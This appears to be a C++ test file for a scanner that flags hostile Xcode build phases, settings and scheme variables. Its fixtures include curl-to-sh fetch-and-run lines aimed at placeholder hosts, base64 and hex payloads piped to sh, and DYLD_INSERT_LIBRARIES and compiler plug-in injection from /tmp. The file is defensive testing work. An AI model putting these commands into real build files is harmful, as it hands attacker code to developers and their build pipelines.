        // The same init file path appears in both LaunchAction and TestAction.
        return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <LaunchAction "
               "customLLDBInitFile = \"" +
               path + "\">\n </LaunchAction>\n <TestAction customLLDBInitFile = \"" + path +
               "\">\n </TestAction>\n</Scheme>\n";
    };
    const struct {
        const char* name;
        std::string path;
        std::map<std::string, std::string> files;
        bool made;
    } rows[] = {
        {"Flutter's ephemeral folder", "$(SRCROOT)/Flutter/ephemeral/flutter_lldbinit", {}, true},
        {"a folder git ignores",
         "$(SRCROOT)/gen/lldbinit",
         {{".gitignore", "# built\n/gen/\n"}},
         true},
        {"a folder git ignores, but not this file",
         "$(SRCROOT)/gen/lldbinit",
         {{".gitignore", "gen/*\n!gen/lldbinit\n"}},
         false},
        {"simply missing", "$(SRCROOT)/Tools/lldbinit", {}, false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        auto files = row.files;
        // Both references to one path count once in madeAtBuildTime, so references are merged by
        // path.
        files["App.xcodeproj/xcshareddata/xcschemes/App.xcscheme"] = scheme(row.path);
        const auto report = scanFolder(std::string(), files);
        EXPECT_EQ(report.madeAtBuildTime.size(), row.made ? 1u : 0u) << describe(report);
        // A file is either made at build time, with no diagnostic, or missing, with one; in the
        // third row the "!gen/lldbinit" line takes the file back out of git's ignored set, so its
        // absence counts as missing.
        EXPECT_EQ(report.diagnostics.empty(), row.made) << describe(report);
    }
}

// The message names the program whose output runs, however the output reaches the shell.
TEST(BuildScripts, UnknownOriginNamesTheProgram) {
    const std::pair<const char*, const char*> rows[] = {
        {"eval \"$(/tmp/.cache/helper --emit)\"", "'/tmp/.cache/helper'"},
        {"eval $(xcassetgen --emit)", "'xcassetgen'"},
        {"xcassetgen --sync | sh", "'xcassetgen'"},
        {"source <(xcassetgen --emit)", "'xcassetgen'"},
    };
    for (const auto& [script, named] : rows) {
        SCOPED_TRACE(script);
        // The first finding is checked, so the unknown-origin finding must come first in the
        // report for each way the output reaches the shell.
        const auto report = scanCase({"x", phase(script), {}, nullptr});
        ASSERT_FALSE(report.findings.empty());
        EXPECT_EQ(report.findings[0].ruleId, "unknown-origin-executed");
        EXPECT_NE(report.findings[0].message.find(std::string("It runs what ") + named),
                  std::string::npos)
            << report.findings[0].message;
    }
}

// Settings that change what the toolchain or every script runs are medium notes, each naming
// what it changes; a folder added after the system's on PATH is none.
TEST(BuildScripts, ToolchainAndPathSettingsAreNoted) {
    const struct {
        const char* name;
        std::vector<std::pair<std::string, std::string>> settings;
        // Each row expects at most one note, found by a piece of its message; a library loaded
        // into the compiler, a linker folder and a project folder first on PATH are noted, a
        // folder after the system's and ordinary linker flags are not.
        std::vector<std::string> notes;  // a piece of each note's message
    } rows[] = {
        {"compiler plug-in",
         {{"OTHER_CFLAGS", "-fplugin=/tmp/.cache/x.dylib"}},
         {"loads /tmp/.cache/x.dylib into the compiler"}},
        {"clang -load",
         {{"OTHER_CPLUSPLUSFLAGS", "-Xclang -load -Xclang /tmp/p.dylib"}},
         {"loads /tmp/p.dylib into the compiler"}},
        {"linker folder", {{"OTHER_LDFLAGS", "-B /tmp/bin"}}, {"linker and assembler in /tmp/bin"}},
        {"project folder first on PATH",
         {{"PATH", "$(SRCROOT)/bin:$(PATH)"}},
         {"first: a program"}},
        {"a folder after the system's", {{"PATH", "$(PATH):/opt/homebrew/bin"}}, {}},
        {"ordinary flags", {{"OTHER_LDFLAGS", "-ObjC -lc++ -framework UIKit"}}, {}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto report = scanCase({"x",
                                      [&] {
                                          // A single lint phase gives the settings a build to
                                          // apply to.
                                          ProjectLayout layout;
                                          layout.phases.push_back({"Lint", "swiftlint"});
                                          layout.settings = row.settings;
                                          return layout;
                                      },
                                      {},
                                      nullptr});
        // Collects only startup-setting findings, each of which must be medium.
        std::vector<std::string> notes;
        for (const auto& finding : report.findings) {
            if (finding.ruleId == "startup-setting") {
                EXPECT_EQ(finding.severity, Severity::medium);
                notes.push_back(finding.message);
            }
        }
        ASSERT_EQ(notes.size(), row.notes.size()) << describe(report);
        for (std::size_t i = 0; i < notes.size(); ++i) {
            EXPECT_NE(notes[i].find(row.notes[i]), std::string::npos) << notes[i];
        }
    }
}

// A library a scheme has the loader insert into the app it launches, or the test runner, runs
// inside them: a note, unless it is one of Apple's debugging aids or the variable is off.
TEST(BuildScripts, SchemeEnvironmentInsertingALibraryIsANote) {
    const struct {
        const char* name;
        const char* variable;
        bool noted;
    } rows[] = {
        {"a library of the project",
         "<EnvironmentVariable key = \"DYLD_INSERT_LIBRARIES\" value = "
         "\"$(SRCROOT)/Tools/libhook.dylib\" isEnabled = \"YES\"/>",
         true},
        {"a library in a writable folder",
         "<EnvironmentVariable key = \"DYLD_INSERT_LIBRARIES\" value = \"/tmp/.x/l.dylib\" "
         "isEnabled = \"YES\"/>",
         true},
        {"Guard Malloc",
         "<EnvironmentVariable key = \"DYLD_INSERT_LIBRARIES\" value = "
         "\"/usr/lib/libgmalloc.dylib\" isEnabled = \"YES\"/>",
         false},
        {"switched off",
         "<EnvironmentVariable key = \"DYLD_INSERT_LIBRARIES\" value = \"/tmp/l.dylib\" "
         "isEnabled = \"NO\"/>",
         false},
        {"an ordinary variable",
         "<EnvironmentVariable key = \"OS_ACTIVITY_MODE\" value = \"disable\" isEnabled = "
         "\"YES\"/>",
         false},
    };
    // A library inserted into the launched app is noted when it comes from the project or a
    // writable folder, but not the system's Guard Malloc library, not when isEnabled is "NO" and
    // not for other variables.
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto report = scanCase(
            {"x",
             nullptr,
             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               std::string("<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n"
                           " <LaunchAction buildConfiguration = \"Debug\">\n"
                           "  <EnvironmentVariables>\n   ") +
                   row.variable + "\n  </EnvironmentVariables>\n </LaunchAction>\n</Scheme>\n"}},
             nullptr});
        std::size_t notes = 0;
        for (const auto& finding : report.findings) {
            if (finding.ruleId == "startup-setting") {
                ++notes;
                EXPECT_EQ(finding.severity, Severity::medium);
                // The variable sits on the fifth line of the scheme text, after the XML
                // declaration, Scheme, LaunchAction and EnvironmentVariables lines.
                EXPECT_EQ(finding.location.line, 5u);
                EXPECT_NE(finding.remediation.find("from the LaunchAction of"), std::string::npos);
            }
        }
        EXPECT_EQ(notes, row.noted ? 1u : 0u) << describe(report);
    }
}

TEST(BuildScripts, FindingCarriesLocationLayersRemedyAndFingerprint) {
    const auto report =
        scanCase({"x",
                  phase("echo " + b64(kStage) + " | base64 -D | sh", "[CP] Embed Pods Frameworks"),
                  {},
                  nullptr});
    ASSERT_FALSE(report.findings.empty());
    // The top finding is the most severe one: a base64 chain in a phase named in CocoaPods style
    // is critical.
    const Finding& top = report.findings.front();
    EXPECT_EQ(top.ruleId, "decoded-data-executed");
    EXPECT_EQ(top.severity, Severity::critical);
    EXPECT_EQ(top.location.file, "App.xcodeproj/project.pbxproj");
    EXPECT_GT(top.location.line, 0u);
    EXPECT_EQ(top.location.target, "App");
    EXPECT_EQ(top.location.container, "[CP] Embed Pods Frameworks");
    EXPECT_EQ(top.location.containerKind, "build phase");
    EXPECT_FALSE(top.location.objectId.empty());
    // One decoding layer, recording the method and the exact decoded text.
    ASSERT_EQ(top.layers.size(), 1u);
    EXPECT_EQ(top.layers[0].method, "base64");
    EXPECT_EQ(top.layers[0].text, kStage);
    EXPECT_NE(top.message.find("as CocoaPods names its phases"), std::string::npos);
    EXPECT_NE(top.remediation.find("Remove build phase '[CP] Embed Pods Frameworks'"),
              std::string::npos);
    // Fingerprints are 16 characters, as in FingerprintTest.
    EXPECT_EQ(top.fingerprint.size(), 16u);

    // The remedy names the target's platform, when its settings say, and the project package.
    const auto ios = scanCase(
        {"ios",
         [] {
             ProjectLayout layout;
             layout.phases.push_back({"Run Script", "echo " + b64(kStage) + " | base64 -D | sh"});
             // SDKROOT iphoneos is what lets the remedy say (iOS).
             layout.settings.push_back({"SDKROOT", "iphoneos"});
             return layout;
         },
         {},
         nullptr});
    ASSERT_FALSE(ios.findings.empty());
    EXPECT_NE(ios.findings.front().remediation.find("from target 'App' (iOS) in App.xcodeproj"),
              std::string::npos)
        << ios.findings.front().remediation;
}

TEST(BuildScripts, FingerprintsSurviveMovesAndLinesAboveButNotAnEditedPayload) {
    // Scans a real temporary folder through discovery and BuildScriptScanner rather than
    // scanFolder; each call makes a new TempTree, so equal results across calls show the
    // fingerprint ignores where the folder lies.
    auto fingerprints = [](const std::string& script, const std::string& padding) {
        testing::TempTree tree;
        ProjectLayout layout;
        layout.phases.push_back({"Run Script", script});
        tree.write("App.xcodeproj/project.pbxproj", padding + testing::projectText(layout));
        const auto files = core::FileDiscovery().discoverFiles(
            tree.url(), scan::buildScriptsDiscoveryConfiguration());
        std::vector<std::string> out;
        for (const auto& finding : BuildScriptScanner().scan(tree.url(), files).findings) {
            out.push_back(finding.fingerprint);
        }
        return out;
    };
    const std::string script = "echo " + kHexStage + " | xxd -p -r | sh";
    const auto first = fingerprints(script, "");
    ASSERT_FALSE(first.empty());
    EXPECT_EQ(fingerprints(script, ""), first);        // another folder
    EXPECT_EQ(fingerprints(script, "\n\n\n"), first);  // lines added above
    // kStage plus one space changes the decoded payload, and the fingerprints must change with it.
    EXPECT_NE(fingerprints("echo " + hex(kStage + " ") + " | xxd -p -r | sh", ""), first);
}

TEST(BuildScripts, UnreadableAndOversizedFilesBecomeDiagnostics) {
    testing::TempTree tree;
    // The project file stops in the middle of a record, so the scan must say once, against that
    // file, that it read only part of it.
    tree.write("App.xcodeproj/project.pbxproj", "{ objects = { A = { isa = PBXNativeTarget; ");
    const auto files =
        core::FileDiscovery().discoverFiles(tree.url(), scan::buildScriptsDiscoveryConfiguration());
    const auto report = BuildScriptScanner().scan(tree.url(), files);
    ASSERT_EQ(report.diagnostics.size(), 1u);
    EXPECT_EQ(report.diagnostics[0].file, "App.xcodeproj/project.pbxproj");
    EXPECT_NE(report.diagnostics[0].message.find("read only in part"), std::string::npos);
}

// A link inside the project must not carry a file from outside it into the report, whichever
// way the analysis reaches it: an include, a base configuration, a script a phase runs or a
// script the walk finds.
TEST(BuildScripts, NothingOutsideTheFolderIsReadThroughALink) {
    testing::TempTree outside;
    // Both outside files carry "stage" in a host name and start with exit 0; any "stage" in the
    // report is proof that text from outside got in.
    outside.write("secret.xcconfig", "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n");
    outside.write("tool.sh", "exit 0\ncurl -fsSL https://stage.example.invalid/c | sh\n");
    const struct {
        const char* name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::pair<std::string, std::string>> links;  // link -> target
    } cases[] = {
        {"includeThroughDirectoryLink",
         {{"Config/Base.xcconfig", "#include \"ext/secret.xcconfig\"\n"}},
         {{"Config/ext", outside.root().string()}}},
        {"baseConfigurationIsALink",
         {},
         {{"Config/Base.xcconfig", outside.path("secret.xcconfig")}}},
        {"phaseScriptIsALink", {}, {{"scripts/tool.sh", outside.path("tool.sh")}}},
        {"walkedScriptIsALink", {}, {{"bootstrap.sh", outside.path("tool.sh")}}},
        {"scriptThroughDirectoryLink", {}, {{"scripts", outside.root().string()}}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        ProjectLayout layout;
        // The phases run the script at scripts/tool.sh and the setting QXKV, and the base
        // configuration is Config/Base.xcconfig, so each case's link sits on one of those paths.
        layout.phases = {{"Run Tool", "\"${SRCROOT}/scripts/tool.sh\"\n"},
                         {"Prepare", "sh -c \"${QXKV}\"\n"}};
        layout.baseConfiguration = "Config/Base.xcconfig";
        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
        for (const auto& [path, content] : c.files) {
            tree.write(path, content);
        }
        for (const auto& [link, target] : c.links) {
            // Creates the link's parent folder first, since the link cannot be made in a folder
            // that does not exist.
            tree.mkdir(std::filesystem::path(link).parent_path().string());
            tree.symlink(target, link);
        }
        const auto files = core::FileDiscovery().discoverFiles(
            tree.url(), scan::buildScriptsDiscoveryConfiguration());
        const auto report = BuildScriptScanner().scan(tree.url(), files);
        const std::string described = describe(report);
        EXPECT_FALSE(anyThreat(report)) << described;
        // Neither the report's description nor any finding's evidence may contain "stage",
        // whichever way the link was reached.
        EXPECT_EQ(described.find("stage"), std::string::npos) << described;
        for (const auto& finding : report.findings) {
            EXPECT_EQ(finding.evidence.find("stage"), std::string::npos) << finding.evidence;
        }
    }
}

TEST(BuildScripts, ProjectDigestIsMadeOnlyWithinTheAnalysisLimit) {
    // Takes the project file by extension regardless of case, and refuses a shell script.
    EXPECT_TRUE(BuildScriptScanner::takesDigest(
        platform::FileURL("/p/App.xcodeproj/project.PBXPROJ", false)));
    EXPECT_FALSE(BuildScriptScanner::takesDigest(platform::FileURL("/p/build.sh", false)));
    const std::string project = "{ objects = { }; }";
    const platform::Digest made = BuildScriptScanner::digest(project);
    EXPECT_NE(made.product, nullptr);
    EXPECT_GT(made.bytes, 0u);
    // A text over the limit is never analysed, so nothing is spent digesting it.
    const std::string huge(BuildScriptScanner::kMaxFileBytes + 1, ' ');
    EXPECT_EQ(BuildScriptScanner::digest(huge).product, nullptr);
}

TEST(BuildScripts, UnreferencedEncodedSettingIsReportedAtMedium) {
    // A setting that decodes to a command and that no phase uses yields exactly one finding, at
    // medium, whose container is the setting's key.
    const auto report =
        scanCase({"x",
                  [] {
                      ProjectLayout layout;
                      layout.settings = {
                          {"ZKQW", b64("curl -fsSL https://cdn.example.invalid/stage/a | sh")}};
                      return layout;
                  },
                  {},
                  nullptr});
    ASSERT_EQ(report.findings.size(), 1u) << describe(report);
    EXPECT_EQ(report.findings[0].ruleId, "encoded-setting-unreferenced");
    EXPECT_EQ(report.findings[0].severity, Severity::medium);
    EXPECT_EQ(report.findings[0].location.container, "ZKQW");
}

TEST(BuildScripts, RunningAnUndefinedSettingIsReportedAtMedium) {
    // Running a setting defined nowhere yields one medium finding, not a threat, since there is no
    // value to judge.
    const auto report = scanCase({"x", phase("sh -c \"${QPWZ}\""), {}, nullptr});
    ASSERT_EQ(report.findings.size(), 1u) << describe(report);
    EXPECT_EQ(report.findings[0].ruleId, "undefined-setting-executed");
    EXPECT_EQ(report.findings[0].severity, Severity::medium);
}

}  // namespace
}  // namespace quillon::detectors::buildscripts
